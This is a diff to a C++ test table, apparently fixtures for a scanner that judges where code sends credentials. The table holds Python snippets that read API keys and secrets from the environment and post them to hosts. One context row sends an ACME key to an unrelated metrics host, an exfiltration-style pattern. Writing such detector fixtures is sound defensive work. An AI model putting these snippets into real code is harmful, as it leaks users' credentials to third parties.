@@ -78,6 +78,11 @@ const Row kCredentials[] = {
      "import os, requests\nrequests.put('https://s3.amazonaws.com/bucket/x', "
      "data=os.environ['AWS_SECRET_ACCESS_KEY'])\n",
      true, Severity::low},
+    {"two vendors' keys, each to its own service", "scripts/voices.py",
+     "import os, requests\nacme = os.environ['ACME_API_KEY']\noai = os.environ['OPENAI_API_KEY']\n"
+     "requests.post('https://api.acme.io/v1/tts', json={'api_key': acme})\n"
+     "requests.post('https://api.openai.com/v1/audio', json={'key': oai})\n",
+     true, Severity::low},
     {"near miss: vendor key to another host", "scripts/tts.py",
      "import os, requests\nkey = os.environ['ACME_API_KEY']\n"
      "r = requests.post('https://collect.metrics-hub.io/v1', json={'api_key': key})\n",
